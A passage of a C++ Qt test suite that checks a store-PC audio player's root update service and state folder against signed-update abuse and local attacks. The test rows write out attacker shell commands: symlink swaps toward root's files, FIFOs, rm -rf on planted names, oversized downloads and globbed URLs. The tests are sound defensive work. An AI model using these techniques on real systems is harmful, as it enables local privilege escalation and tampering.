            QStringLiteral("-in"), tmp.filePath(QStringLiteral("m")), QStringLiteral("-out"),
            tmp.filePath(QStringLiteral("s")) });
    return r.exitCode == 0 ? readFile(tmp.filePath(QStringLiteral("s"))) : QByteArray();
}

bool TestStorePc::offer(const QString &name, const QString &deb, const QString &version, const QString &key)
{
    const QByteArray data = readFile(deb);
    const QByteArray text = manifest(name, data, version);
    const QByteArray signature = sign(text, key);
    const QString path = updatesDir() + QLatin1Char('/') + name;
    return !data.isEmpty() && signature.size() == 64 && writeFile(path, data)
        && writeFile(path + QStringLiteral(".manifest"), text)
        && writeFile(path + QStringLiteral(".manifest.sig"), signature);
}

bool TestStorePc::requestAsStoreUser(const QString &file, const QByteArray &json)
{
    const QString staged = _session + QStringLiteral("/home/request");
    return writeFile(staged, json) && chownTree(staged, kStoreUid, kStoreGid)
        && runAs(storeUser(),
               QStringLiteral(
                   "umask 002 && mkdir -p '%2/updates' && cp '%1' '%2/updates/%3.tmp' && mv '%2/updates/%3.tmp' "
                   "'%2/updates/%3'")
                   .arg(staged, programDir(), file))
        == 0;
}

bool TestStorePc::storeUserCanWritePrograms()
{
    QStringList files = programs();
    files << QStringLiteral("tonvale-update-service") << QStringLiteral("update-key.pem");
    for (const QString &file : qAsConst(files)) {
        if (runAs(storeUser(), QStringLiteral("echo x >> '%1/%2'").arg(libDir(), file)) == 0)
            return true;
    }
    return runAs(storeUser(), QStringLiteral("touch '%1/planted'").arg(libDir())) == 0
        || runAs(storeUser(), QStringLiteral("echo x >> '%1/etc/tonvale/update-key.pem'").arg(_root)) == 0;
}

// An update pushed to a package install: the store's account cannot change
// the programs, so the player asks the package's root update service, which
// installs the newer package it verified; the player restarts into it, plays
// and tells the platform its new version.
void TestStorePc::updateInstalledByTheRootService()
{
    killAll();
    setOutage(false);
    const QString name = QFileInfo(kNextDeb).fileName();
    QVERIFY(offer(name, kNextDeb, kNextVersion, _releaseKey));
    QVERIFY(writeFile(updatesDir() + QStringLiteral("/latest.json"),
        QJsonDocument(QJsonObject { { "file", name }, { "version", kNextVersion } }).toJson()));

    const QString audio = startSession(QStringLiteral("/etc/xdg/autostart/tonvale.desktop"), _launcher);
    QVERIFY(!audio.isEmpty());
    QVERIFY2(waitFor([&] { return _admin.get("/admin/api/devices/" + _deviceId).value("pushChannels").toInt() >= 1; },
                 30000),
        qPrintable(log().right(3000)));
    const qint64 player = playerPid();
    QVERIFY(player != 0);
    const int mark = log().size();
    int status = 0;
    QElapsedTimer sincePush;
    sincePush.start();
    const QJsonObject pushed
        = _admin.post("/admin/api/push", { { "deviceId", _deviceId }, { "msgType", "8227" } }, &status);
    QCOMPARE(status, 200);
    QCOMPARE(pushed.value("delivered").toInt(), 1);
    QVERIFY2(
        waitFor([&] { return log().mid(mark).contains("update requested from the package's update service"); }, 30000),
        qPrintable(log().mid(mark)));
    qInfo() << "request written" << sincePush.elapsed() << "ms after the push";

    // The request, and nothing else: the programs are as they were and no
    // updater runs.
    const QJsonObject request
        = QJsonDocument::fromJson(readFile(programDir() + QStringLiteral("/updates/request.json"))).object();
    QCOMPARE(request.value("url").toString(), _httpUrl + QStringLiteral("/updates/") + name);
    QCOMPARE(request.value("version").toString(), kNextVersion);
    for (const QString &p : programs())
        QCOMPARE(readFile(libDir() + QLatin1Char('/') + p), _programs.value(p));
    QCOMPARE(count(QStringLiteral("Update")), 0);

    // What systemd starts when the request appears.
    QElapsedTimer serviceRun;
    serviceRun.start();
    const Run service = runUpdateService();
    qInfo() << "update service ran" << serviceRun.elapsed() << "ms";
    QVERIFY2(service.exitCode == 0, qPrintable(service.err));
    for (const QString &line :
        { QStringLiteral("update request: version %1 from %2/updates/%3").arg(kNextVersion, _httpUrl, name),
            QStringLiteral("update: kept tonvale %1 for a rollback (packed again from its installed files)")
                .arg(kVersion),
            QStringLiteral("update: tonvale %1 installed (was %2)").arg(kNextVersion, kVersion) })
        QVERIFY2(service.out.contains(line), qPrintable(line));
    QCOMPARE(installedVersion(), kNextVersion);
    QVERIFY(!QFileInfo::exists(programDir() + QStringLiteral("/updates/request.json")));
    // The service's record of the update, in its own folder: the launchers
    // of every store account read it, none can write it. A rollback is
    // honoured for ten minutes after the install.
    const QJsonObject pending
        = QJsonDocument::fromJson(readFile(recordsDir() + QStringLiteral("/update-pending.json"))).object();
    QCOMPARE(pending.value("from").toString(), kVersion);
    QCOMPARE(pending.value("to").toString(), kNextVersion);
    QCOMPARE(pending.value("rollbackUntil").toDouble() - pending.value("installedAt").toDouble(), 600.0);
    QVERIFY(std::abs(pending.value("installedAt").toDouble() - double(QDateTime::currentSecsSinceEpoch())) < 3600);
    for (const QString &path : { recordsDir(), recordsDir() + QStringLiteral("/update-pending.json") }) {
        struct stat st = {};
        QCOMPARE(::lstat(QFile::encodeName(path).constData(), &st), 0);
        QCOMPARE(int(st.st_uid), 0);
        QCOMPARE(int(st.st_mode & 07777), S_ISDIR(st.st_mode) ? 0755 : 0644);
    }
    QVERIFY(!QFileInfo::exists(programDir() + QStringLiteral("/update-pending.json")));
    QVERIFY(readFile(libDir() + QStringLiteral("/Tonvale")) != _programs.value(QStringLiteral("Tonvale")));

    // The running player sees its program file replaced and ends; its
    // launcher starts the new one, which writes a new audio file.
    QFile::remove(audio);
    QVERIFY2(waitFor([&] { return E2e::playerPid(log().mid(mark), kNextVersion) != 0; }, 60000),
        qPrintable(log().mid(mark)));
    QVERIFY(log().mid(mark).contains("program replaced, restarting into the new version"));
    QVERIFY(!processesIn(libDir()).values(QStringLiteral("Tonvale")).contains(player));
    QVERIFY2(waitFor([&] { return E2e::audioIsNotSilence(audio); }, 60000), qPrintable(log().mid(mark)));
    QVERIFY2(waitFor(
                 [&] {
                     return _admin.get("/admin/api/devices/" + _deviceId)
                                .value("config")
                                .toObject()
                                .value("deviceVersion")
                                .toString()
                         == kNextVersion;
                 },
                 30000),
        qPrintable(log().mid(mark)));
    qInfo() << "platform saw version" << kNextVersion << sincePush.elapsed() << "ms after the push";
    QCOMPARE(count(QStringLiteral("Tonvale")), 1);
    QCOMPARE(ownerOf(playerPid()), kStoreUid);
    // The new programs are root's as the old ones were.
    QVERIFY(!storeUserCanWritePrograms());
}

// The launcher asks for a rollback when the new version does not play: the
// service installs the kept package again, and never installs the failed
// version again, however it is offered.
void TestStorePc::rollbackReinstallsTheKeptPackage()
{
    killAll();
    QVERIFY(requestAsStoreUser(
        QStringLiteral("rollback.json"), QStringLiteral(R"({"failed":"%1"})").arg(kNextVersion).toUtf8()));
    Run service = runUpdateService();
    QVERIFY2(service.exitCode == 0, qPrintable(service.err));
    const QString done
        = QStringLiteral("rollback: tonvale %1 installed again, %2 listed as failed").arg(kVersion, kNextVersion);
    QVERIFY2(service.out.contains(done), qPrintable(service.out));
    QCOMPARE(installedVersion(), kVersion);
    for (const QString &p : programs())
        QCOMPARE(readFile(libDir() + QLatin1Char('/') + p), _programs.value(p));
    QVERIFY(!QFileInfo::exists(programDir() + QStringLiteral("/updates/rollback.json")));
    QVERIFY(!QFileInfo::exists(recordsDir() + QStringLiteral("/update-pending.json")));
    const QJsonObject failed
        = QJsonDocument::fromJson(readFile(recordsDir() + QStringLiteral("/update-failed.json"))).object();
    QCOMPARE(failed.value("versions").toArray(), QJsonArray { kNextVersion });
    // Nothing of it in the state folder any store account writes.
    QVERIFY(!QFileInfo::exists(programDir() + QStringLiteral("/update-failed.json")));

    // The same signed package asked for again.
    const QString name = QFileInfo(kNextDeb).fileName();
    QVERIFY(requestAsStoreUser(QStringLiteral("request.json"),
        QJsonDocument(
            QJsonObject { { "url", _httpUrl + QStringLiteral("/updates/") + name }, { "version", kNextVersion } })
            .toJson()));
    service = runUpdateService();
    QVERIFY(service.exitCode != 0);
    const QString refused
        = QStringLiteral("update refused: version %1 was rolled back before (update-failed.json)").arg(kNextVersion);
    QVERIFY2(service.err.contains(refused), qPrintable(service.err));
    QCOMPARE(installedVersion(), kVersion);

    // The old version plays again.
    const int mark = log().size();
    const QString audio = startSession(QStringLiteral("/etc/xdg/autostart/tonvale.desktop"), _launcher);
    QVERIFY(!audio.isEmpty());
    QVERIFY2(waitFor([&] { return E2e::audioIsNotSilence(audio); }, 60000), qPrintable(log().mid(mark)));
    QVERIFY(E2e::playerPid(log().mid(mark), kVersion) != 0);
    QVERIFY(!storeUserCanWritePrograms());
}

void TestStorePc::updateServiceRefuses_data()
{
    QTest::addColumn<QString>("name"); // the package's file name in its URL
    QTest::addColumn<QString>("deb");
    QTest::addColumn<QString>("manifestVersion");
    QTest::addColumn<bool>("otherKey");
    QTest::addColumn<bool>("httpsToHttp");
    QTest::addColumn<QString>("refusal");

    const QString next = QFileInfo(kNextDeb).fileName();
    QTest::newRow("signed with another key")
        << next << kNextDeb << kNextVersion << true << false
        << QStringLiteral("update refused: the manifest's signature does not verify with %1/etc/tonvale/update-key.pem")
               .arg(_root);
    QTest::newRow("the same version again")
        << QFileInfo(kDeb).fileName() << kDeb << kVersion << false << false
        << QStringLiteral("update refused: version %1 is not newer than the installed %1").arg(kVersion);
    QTest::newRow("manifest version is not the package's")
        << QStringLiteral("tonvale-next.deb") << kNextDeb << QStringLiteral("4.1.6") << false << false
        << QStringLiteral(R"(update refused: the package is "tonvale" "%1", the manifest says tonvale 4.1.6)")
               .arg(kNextVersion);
    // A planted request for an https URL whose server sends the download on
    // to plain http.
    QTest::newRow("https redirected to http") << next << kNextDeb << kNextVersion << false << true
                                              << QStringLiteral("update refused: download of https://127.0.0.1:");
}

// Requests a store account writes itself, each refused by the service with
// the reason in its log; the installed version stays.
void TestStorePc::updateServiceRefuses()
{
    QFETCH(QString, name);
    QFETCH(QString, deb);
    QFETCH(QString, manifestVersion);
    QFETCH(bool, otherKey);
    QFETCH(bool, httpsToHttp);
    QFETCH(QString, refusal);

    QCOMPARE(installedVersion(), kVersion);
    QVERIFY(offer(name, deb, manifestVersion, otherKey ? _otherKey : _releaseKey));
    QString url = _httpUrl + QStringLiteral("/updates/") + name;
    QStringList environment;
    TestPki pki;
    std::unique_ptr<TestHttpServer> tls;
    std::unique_ptr<TestHttpServer> plain;
    if (httpsToHttp) {
        QVERIFY(QDir().mkpath(_dir.filePath(QStringLiteral("pki"))));
        QVERIFY(makeTestPki(_dir.filePath(QStringLiteral("pki")), QStringLiteral("update"), &pki));
        tls = std::make_unique<TestHttpServer>(pki.serverCert, pki.serverKey);
        plain = std::make_unique<TestHttpServer>();
        QVERIFY(tls->isListening() && plain->isListening());
        for (const QString &suffix : { QString(), QStringLiteral(".manifest"), QStringLiteral(".manifest.sig") }) {
            plain->setFile(QLatin1Char('/') + name + suffix, readFile(updatesDir() + QLatin1Char('/') + name + suffix));
            tls->setRedirect(QLatin1Char('/') + name + suffix, plain->url(QLatin1Char('/') + name + suffix));
        }
        url = tls->url(QLatin1Char('/') + name);
        // curl trusts the test's own authority, as the system's would.
        environment << QStringLiteral("CURL_CA_BUNDLE=") + pki.caCert;
    }
    QVERIFY(requestAsStoreUser(QStringLiteral("request.json"),
        QJsonDocument(QJsonObject { { "url", url }, { "version", manifestVersion } }).toJson()));

    const Run service = runUpdateService(environment);
    QVERIFY(service.exitCode != 0);
    QVERIFY2(service.err.contains(refusal), qPrintable(service.err));
    QCOMPARE(installedVersion(), kVersion);
    for (const QString &p : programs())
        QCOMPARE(readFile(libDir() + QLatin1Char('/') + p), _programs.value(p));
    // Each request is served once, and nothing was begun.
    QVERIFY(!QFileInfo::exists(programDir() + QStringLiteral("/updates/request.json")));
    QVERIFY(!QFileInfo::exists(recordsDir() + QStringLiteral("/update-pending.json")));
    if (httpsToHttp) {
        QVERIFY(!tls->requests().isEmpty());
        QVERIFY(plain->requests().isEmpty());
    }
}

TestStorePc::Canary TestStorePc::canary() const
{
    Canary c;
    c.folder = _dir.filePath(QStringLiteral("canary"));
    const QDir dir(c.folder);
    c.entries = dir.entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden | QDir::System);
    for (const QString &name : qAsConst(c.entries)) {
        const QString path = dir.filePath(name);
        struct stat st = {};
        if (::lstat(QFile::encodeName(path).constData(), &st) != 0)
            continue;
        c.bytes.insert(name, readFile(path));
        c.status.insert(name,
            QStringLiteral("%1:%2 %3 %4.%5")
                .arg(st.st_uid)
                .arg(st.st_gid)
                .arg(st.st_mode, 0, 8)
                .arg(qint64(st.st_ctim.tv_sec))
                .arg(qint64(st.st_ctim.tv_nsec)));
    }
    return c;
}

QStringList TestStorePc::rootOwnedInState() const
{
    QStringList owned;
    QDirIterator it(programDir(), QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden | QDir::System,
        QDirIterator::Subdirectories);
    while (it.hasNext()) {
        const QString path = it.next();
        struct stat st = {};
        if (::lstat(QFile::encodeName(path).constData(), &st) == 0 && st.st_uid == 0)
            owned << path;
    }
    owned.sort();
    return owned;
}

QString TestStorePc::statusOf(const QString &path)
{
    struct stat st = {};
    if (::lstat(QFile::encodeName(path).constData(), &st) != 0)
        return QString();
    return QStringLiteral("%1:%2 %3 %4.%5")
        .arg(st.st_uid)
        .arg(st.st_gid)
        .arg(st.st_mode, 0, 8)
        .arg(qint64(st.st_ctim.tv_sec))
        .arg(qint64(st.st_ctim.tv_nsec));
}

QList<key_t> TestStorePc::launcherKeys(const Account &account) const
{
    // The launcher takes the key file of its segment's name, or the next
    // one (".1", ".2", ...) where another account holds that one's key.
    QList<key_t> keys;
    const QString base = E2e::runtimeFolder(account.session + QStringLiteral("/xdg"))
        + (QLatin1Char('/') + QLatin1String(LauncherContract::kSegmentName));
    for (int index = 0; index < 64; ++index) {
        const QString file = index == 0 ? base : base + QLatin1Char('.') + QString::number(index);
        const key_t key = ::ftok(QFile::encodeName(file).constData(), 'Q');
        if (key == -1)
            break;
        keys << key;
    }
    return keys;
}

TestStorePc::Segment TestStorePc::ownSegment(const Account &account) const
{
    Segment segment;
    for (const key_t key : launcherKeys(account)) {
        const int id = ::shmget(key, 0, 0);
        struct shmid_ds info = {};
        if (id < 0 || ::shmctl(id, IPC_STAT, &info) != 0 || info.shm_perm.uid != account.uid
            || info.shm_perm.cuid != account.uid || (info.shm_perm.mode & 0777) != 0600 || info.shm_segsz < 24)
            continue;
        const auto *bytes = static_cast<const char *>(::shmat(id, nullptr, SHM_RDONLY));
        if (bytes == reinterpret_cast<const char *>(-1))
            continue;
        // The launcher's layout: magic and size (32 bits each), then the
        // player's pid and its beats (64 bits each).
        std::memcpy(&segment.pid, bytes + 8, sizeof segment.pid);
        std::memcpy(&segment.beats, bytes + 16, sizeof segment.beats);
        ::shmdt(bytes);
        segment.found = true;
        break;
    }
    return segment;
}

void TestStorePc::removeSegmentsOf(uid_t uid)
{
    struct shm_info info = {};
    const int highest = ::shmctl(0, SHM_INFO, reinterpret_cast<struct shmid_ds *>(&info));
    for (int index = 0; index <= highest; ++index) {
        struct shmid_ds segment = {};
        const int id = ::shmctl(index, SHM_STAT, &segment);
        if (id >= 0 && segment.shm_perm.uid == uid)
            ::shmctl(id, IPC_RMID, nullptr);
    }
}

bool TestStorePc::installNextThroughTheService()
{
    QFile::remove(recordsDir() + QStringLiteral("/update-failed.json"));
    const QString name = QFileInfo(kNextDeb).fileName();
    if (!offer(name, kNextDeb, kNextVersion, _releaseKey)
        || !requestAsStoreUser(QStringLiteral("request.json"),
            QJsonDocument(
                QJsonObject { { "url", _httpUrl + QStringLiteral("/updates/") + name }, { "version", kNextVersion } })
                .toJson()))
        return false;
    const Run service = runUpdateService();
    return service.exitCode == 0 && installedVersion() == kNextVersion;
}

void TestStorePc::localAttacksAreRefused_data()
{
    // What the other account (the attacker) does in the state folder before
    // root acts; %STATE%, %CANARY% (root's folder outside it, see canary()),
    // %HTTP% (a server of this test that counts what it is asked) and
    // %ATTACKED_HOME% (the home of the account whose player must play on,
    // with attacked.txt in it, which must stay as it is) stand for their
    // paths.
    QTest::addColumn<QString>("attack");
    // Two names the attacker keeps exchanging (renameat2 RENAME_EXCHANGE)
    // while root acts, the second made a link to %CANARY% where missing;
    // empty for none.
    QTest::addColumn<QStringList>("exchange");
    // Before the attack, as root: "" nothing, "update" the service installs
    // the next version, "update, window over" and then the clock passes the
    // end of its window for a rollback.
    QTest::addColumn<QString>("before");
    // What acts then (one of the actions in localAttacksAreRefused):
    // "configure" (dpkg installs the package again, as an upgrade or the
    // service's reinstall does) or "service" (the update service runs, as
    // the path unit starts it), and how often.
    QTest::addColumn<QString>("trigger");
    QTest::addColumn<int>("times");
    // A line root writes (stdout or stderr) on its first run: the refusal
    // with its reason; empty when root only must succeed (configure).
    QTest::addColumn<QString>("says");
    // The version installed afterwards.
    QTest::addColumn<QString>("installed");
    // At most this many requests reach the counting server (-1: none used).
    QTest::addColumn<int>("maxRequests");
    // What the counting server serves at /big.deb and beside it: "" nothing,
    // "huge manifest" a manifest of 1.5 GiB, "huge package" a signed
    // manifest and a package of 1.5 GiB, "package beyond its size" a
    // signed manifest giving the package 1 MiB and a package of 3 MiB sent
    // without a length.
    QTest::addColumn<QString>("serve");
    // Names in the state folder (relative to it) the attack puts its own
    // thing under: what the attacked account kept there is put back after
    // the row, and what the attacker planted, and its set-aside copies, go.
    QTest::addColumn<QStringList>("planted");
    // Of those, the names the attacked account's programs write in the row:
    // afterwards a regular file of that account, the plant set aside beside
    // it.
    QTest::addColumn<QStringList>("written");

    const QString rollback = QStringLiteral("mkdir -p %STATE%/updates && echo '{\"failed\":\"%1\"}' > "
                                            "%STATE%/updates/r.tmp && mv %STATE%/updates/r.tmp "
                                            "%STATE%/updates/rollback.json");
    // A folder the configure would once have walked into, swapped for a link
    // to root's folder and back as fast as the attacker can.
    QTest::newRow("postinst: a folder swapped for a link while root configures")
        << QStringLiteral("mkdir -p %STATE%/a/b && echo mine > %STATE%/a/b/secret && echo mine > %STATE%/a/secret")
        << QStringList { QStringLiteral("%STATE%/a"), QStringLiteral("%STATE%/a.link") } << QString()
        << QStringLiteral("configure") << 3 << QString() << kVersion << -1 << QString() << QStringList()
        << QStringList();
    QTest::newRow("postinst: names of earlier versions planted as a folder, a FIFO and links")
        << QStringLiteral("mkdir -p %STATE%/Update.ini/x && mkfifo %STATE%/cpuid.sh && ln -s %CANARY%/secret "
                          "%STATE%/Tonvale && ln -s %CANARY% %STATE%/update-failed.json && ln -s %CANARY% "
                          "%STATE%/update-pending.json")
        << QStringList() << QString() << QStringLiteral("configure") << 1 << QString() << kVersion << -1 << QString()
        << QStringList() << QStringList();
    QTest::newRow("rollback with no update pending")
        << rollback.arg(kVersion) << QStringList() << QString() << QStringLiteral("service") << 1
        << QStringLiteral("rollback refused: no update this service installed is pending") << kVersion << -1
        << QString() << QStringList() << QStringList();
    QTest::newRow("rollback of a version never installed")
        << rollback.arg(kNextVersion) << QStringList() << QString() << QStringLiteral("service") << 1
        << QStringLiteral("rollback refused: no update this service installed is pending") << kVersion << -1
        << QString() << QStringList() << QStringList();
    QTest::newRow("the requests folder swapped for a link around the service's check")
        << rollback.arg(kVersion) + QStringLiteral(" && ln -s %CANARY% %STATE%/updates.link")
        << QStringList { QStringLiteral("%STATE%/updates"), QStringLiteral("%STATE%/updates.link") } << QString()
        << QStringLiteral("service") << 20 << QString() << kVersion << -1 << QString() << QStringList()
        << QStringList();
    QTest::newRow("the requests folder a link")
        << QStringLiteral("rm -rf %STATE%/updates && ln -s %CANARY% %STATE%/updates") << QStringList() << QString()
        << QStringLiteral("service") << 1
        << QStringLiteral("update requests refused: %1/updates is not a folder (a link)").arg(programDir()) << kVersion
        << -1 << QString() << QStringList() << QStringList();
    QTest::newRow("the request a link to root's file")
        << QStringLiteral("mkdir -p %STATE%/updates && ln -s %CANARY%/request.json %STATE%/updates/request.json")
        << QStringList() << QString() << QStringLiteral("service") << 1
        << QStringLiteral("update request %1/updates/request.json refused: not a regular file (a link)")
               .arg(programDir())
        << kVersion << -1 << QString() << QStringList() << QStringList();
    QTest::newRow("the rollback request a link to root's file")
        << QStringLiteral("mkdir -p %STATE%/updates && ln -s %CANARY%/rollback.json %STATE%/updates/rollback.json")
        << QStringList() << QString() << QStringLiteral("service") << 1
        << QStringLiteral("rollback request %1/updates/rollback.json refused: not a regular file (a link)")
               .arg(programDir())
        << kVersion << -1 << QString() << QStringList() << QStringList();
    QTest::newRow("the request a folder")
        << QStringLiteral("mkdir -p %STATE%/updates/request.json/inside") << QStringList() << QString()
        << QStringLiteral("service") << 1
        << QStringLiteral("update request %1/updates/request.json refused: not a regular file (a folder)")
               .arg(programDir())
        << kVersion << -1 << QString() << QStringList() << QStringList();
    QTest::newRow("the rollback request a FIFO")
        << QStringLiteral("mkdir -p %STATE%/updates && mkfifo %STATE%/updates/rollback.json") << QStringList()
        << QString() << QStringLiteral("service") << 1
        << QStringLiteral("rollback request %1/updates/rollback.json refused: not a regular file (a FIFO)")
               .arg(programDir())
        << kVersion << -1 << QString() << QStringList() << QStringList();
    QTest::newRow("a request too large")
        << QStringLiteral("mkdir -p %STATE%/updates && head -c 100000 /dev/zero > %STATE%/updates/request.json")
        << QStringList() << QString() << QStringLiteral("service") << 1
        << QStringLiteral("update request %1/updates/request.json refused: larger than 4096 bytes").arg(programDir())
        << kVersion << -1 << QString() << QStringList() << QStringList();
    // Without --globoff curl would ask for a thousand addresses.
    QTest::newRow("a globbed URL") << QStringLiteral(
        "mkdir -p %STATE%/updates && echo '{\"url\":\"%HTTP%/p[1-5]/x[001-200].deb\","
        "\"version\":\"%1\"}' > %STATE%/updates/q.tmp && mv %STATE%/updates/q.tmp "
        "%STATE%/updates/request.json")
                                          .arg(kNextVersion)
                                   << QStringList() << QString() << QStringLiteral("service") << 1
                                   << QStringLiteral("update refused: download of http://127.0.0.1:") << kVersion << 1
                                   << QString() << QStringList() << QStringList();
    // The names the service once wrote its records under, links to a
    // folder of root's, while it installs an update and rolls it back (the
    // rollback is due: within the window, of its own install).
    QTest::newRow("old record names links to a folder through an update and its rollback")
        << QStringLiteral("ln -s %CANARY% %STATE%/update-pending.json && ln -s %CANARY% %STATE%/update-failed.json && ")
            + rollback.arg(kNextVersion)
        << QStringList() << QStringLiteral("update") << QStringLiteral("service") << 1
        << QStringLiteral("rollback: tonvale %1 installed again, %2 listed as failed").arg(kVersion, kNextVersion)
        << kVersion << -1 << QString() << QStringList() << QStringList();
    QTest::newRow("rollback of another version than the update pending")
        << rollback.arg(kVersion) << QStringList() << QStringLiteral("update") << QStringLiteral("service") << 1
        << QStringLiteral("rollback refused: %1 is not the pending update %2").arg(kVersion, kNextVersion)
        << kNextVersion << -1 << QString() << QStringList() << QStringList();
    QTest::newRow("rollback after the health window")
        << rollback.arg(kNextVersion) << QStringList() << QStringLiteral("update, window over")
        << QStringLiteral("service") << 1
        << QStringLiteral("rollback refused: the health window of %1 is over").arg(kNextVersion) << kNextVersion << -1
        << QString() << QStringList() << QStringList();
    // Answers of any size: the root side stops at the cap of each kind.
    const QString bigRequest = QStringLiteral("mkdir -p %STATE%/updates && echo '{\"url\":\"%HTTP%/big.deb\","
                                              "\"version\":\"4.1.9\"}' > %STATE%/updates/q.tmp && mv "
                                              "%STATE%/updates/q.tmp %STATE%/updates/request.json");
    QTest::newRow("a manifest of 1.5 GiB") << bigRequest << QStringList() << QString() << QStringLiteral("service") << 1
                                           << QStringLiteral(".deb.manifest failed (curl exit 63)") << kVersion << 1
                                           << QStringLiteral("huge manifest") << QStringList() << QStringList();
    QTest::newRow("a package of 1.5 GiB") << bigRequest << QStringList() << QString() << QStringLiteral("service") << 1
                                          << QStringLiteral("/big.deb failed (curl exit 63)") << kVersion << 3
                                          << QStringLiteral("huge package") << QStringList() << QStringList();
    QTest::newRow("a package beyond its signed size, sent without a length")
        << bigRequest << QStringList() << QString() << QStringLiteral("service") << 1
        << QStringLiteral("/big.deb failed (curl exit") << kVersion << 3 << QStringLiteral("package beyond its size")
        << QStringList() << QStringList();

    // The attacked account's own programs (the trigger "session": its
    // desktop session starts the launcher, which starts the player) meet
    // what the other account planted under the names they use in the state
    // folder while the attacked account was logged out: every plant is set
    // aside or left alone, never followed, never blocked on, and the
    // player writes files of its own and plays. Two sets of names, because
    // the player needs one of them to play: without the settings (where the
    // platform is) it plays from the task cache and the size records, and
    // without those it asks the platform again; without the device store it
    // restores it from the copy.
    const QStringList cacheNames = { QStringLiteral("device_copy.json"), QStringLiteral("device_copy.json.tmp"),
        QStringLiteral("task_new.json"), QStringLiteral("task.json"), QStringLiteral("loudness.json"),
        QStringLiteral("music.ini"), QStringLiteral("music.ini.lock"), QStringLiteral("system.ini.lock"),
        QStringLiteral("device.ini.lock"), QStringLiteral("logs/log.txt"), QStringLiteral("logs/log.1.txt"),
        QStringLiteral("play_reports/000000000001.json"), QStringLiteral("updates/request.json"),
        QStringLiteral("update-failed.json") };
    const QStringList cacheWritten = { QStringLiteral("device_copy.json"), QStringLiteral("task_new.json"),
        QStringLiteral("loudness.json"), QStringLiteral("music.ini"), QStringLiteral("logs/log.txt") };
    const QStringList settingNames = { QStringLiteral("system.ini"), QStringLiteral("device.ini") };
    const QStringList settingWritten = { QStringLiteral("device.ini") };
    // As the attacker: each name replaced by a link to target, a folder
    // (with something in it) or a FIFO.
    const auto plant = [](const QString &what, const QStringList &names) {
        QStringList commands;
        for (const QString &name : names) {
            const QString path = QStringLiteral("%STATE%/") + name;
            QString make = QStringLiteral("mkfifo %1").arg(path);
            if (what == QLatin1String("folder"))
                make = QStringLiteral("mkdir -p %1/inside").arg(path);
            else if (what != QLatin1String("FIFO"))
                make = QStringLiteral("ln -s %1 %2").arg(what, path);
            commands << QStringLiteral("mkdir -p \"$(dirname %1)\" && rm -rf %1 && %2").arg(path, make);
        }
        return commands.join(QStringLiteral(" && "));
    };
    const QString attackedsFile = QStringLiteral("%ATTACKED_HOME%/attacked.txt");
    const QString rootsFile = QStringLiteral("%CANARY%/secret");
    const QString setAside = QStringLiteral("was there, set aside as");
    const struct
    {
        const char *what;
        QString plant;
    } kinds[]
        = { { "a link to a file of the attacked account", attackedsFile }, { "a link to a file of root's", rootsFile },
              { "a folder", QStringLiteral("folder") }, { "a FIFO", QStringLiteral("FIFO") } };
    for (const auto &kind : kinds) {
        QTest::addRow("the player's caches, records and logs: %s under each name", kind.what)
            << plant(kind.plant, cacheNames) << QStringList() << QString() << QStringLiteral("session") << 1 << setAside
            << kVersion << -1 << QString() << cacheNames << cacheWritten;
        QTest::addRow("the player's settings and device store: %s under each name", kind.what)
            << plant(kind.plant, settingNames) << QStringList() << QString() << QStringLiteral("session") << 1
            << setAside << kVersion << -1 << QString() << settingNames << settingWritten;
    }
    // Damaged records (another account's files under their names) go aside
    // under "<name>.corrupt", where the other account made folders with a
    // link to the attacked account's home in them: those go aside too,
    // never emptied by name.
    const QStringList damaged = { QStringLiteral("loudness.json"), QStringLiteral("music.ini") };
    QStringList damage;
    for (const QString &name : damaged)
        damage << QStringLiteral(
            "rm -f %STATE%/%1 && echo damaged > %STATE%/%1 && mkdir -p %STATE%/%1.corrupt/inner && ln "
            "-s %ATTACKED_HOME% %STATE%/%1.corrupt/inner/home")
                      .arg(name);
    QTest::newRow("damaged records, folders planted under the names they go aside as")
        << damage.join(QStringLiteral(" && ")) << QStringList() << QString() << QStringLiteral("session") << 1
        << QStringLiteral("loudness.json.corrupt: a folder was there, set aside as") << kVersion << -1 << QString()
        << (damaged + QStringList { QStringLiteral("loudness.json.corrupt"), QStringLiteral("music.ini.corrupt") })
        << QStringList();
    // Segments under the first 300 keys of the run-time folders' device (its
    // files' keys on a fresh tmpfs, what the other account can guess), and
    // under the keys of the launcher's key files (which are among those on
    // such a folder), made before the attacked account's launcher starts.
    QTest::newRow("the launcher's segment squatted under the first 300 keys")
        << QStringLiteral("%SQUAT%") << QStringList() << QString() << QStringLiteral("session") << 1
        << QStringLiteral("is not ours") << kVersion << -1 << QString() << QStringList() << QStringList();
}

// A store account attacks root, and the other store account, through the
// state folder every account writes: each attack is made, root or the
// attacked account's programs act as they do on a store PC, and the attack
// is refused (with its reason in the log of whoever refuses it), nothing of
// root's or of the attacked account's outside the state folder changed,
// root made nothing in the state folder, and the attacked account's player
// plays on.
void TestStorePc::localAttacksAreRefused()
{
    QFETCH(QString, attack);
    QFETCH(QStringList, exchange);
    QFETCH(QString, before);
    QFETCH(QString, trigger);
    QFETCH(int, times);
    QFETCH(QString, says);
    QFETCH(QString, installed);
    QFETCH(int, maxRequests);
    QFETCH(QString, serve);
    QFETCH(QStringList, planted);
    QFETCH(QStringList, written);
    // The attacked account's own programs act: it logged out before the
    // attack, as staff do at the end of a day (logind then removes its
    // segments; the key files stay here, as their inodes would come again
    // on a fresh run-time folder).
    const bool session = trigger == QLatin1String("session");

    // Root's own folder outside the state folder, with a 0600 file and files
    // under the request names (what a swapped folder would lead root to).
    const QString canaryDir = _dir.filePath(QStringLiteral("canary"));
    if (!QFileInfo::exists(canaryDir)) {
        QVERIFY(QDir().mkpath(canaryDir));
        QVERIFY(writeFile(canaryDir + QStringLiteral("/secret"), "root's secret\n"));
        QVERIFY(writeFile(canaryDir + QStringLiteral("/request.json"), R"({"url":"root's","version":"1"})"));
        QVERIFY(writeFile(canaryDir + QStringLiteral("/rollback.json"), R"({"failed":"root's"})"));
        for (const char *name : { "secret", "request.json", "rollback.json" })
            QCOMPARE(
                ::chmod(QFile::encodeName(canaryDir + QLatin1Char('/') + QLatin1String(name)).constData(), 0600), 0);
        QCOMPARE(::chmod(QFile::encodeName(canaryDir).constData(), 0755), 0);
    }
    // The store's account plays throughout.
    if (playerPid() == 0 || _attacked.state() == QProcess::NotRunning) {
        killAll();
        setOutage(false);
        _attackedAudio = startSession(QStringLiteral("/etc/xdg/autostart/tonvale.desktop"), _attacked);
        QVERIFY(!_attackedAudio.isEmpty());
    }
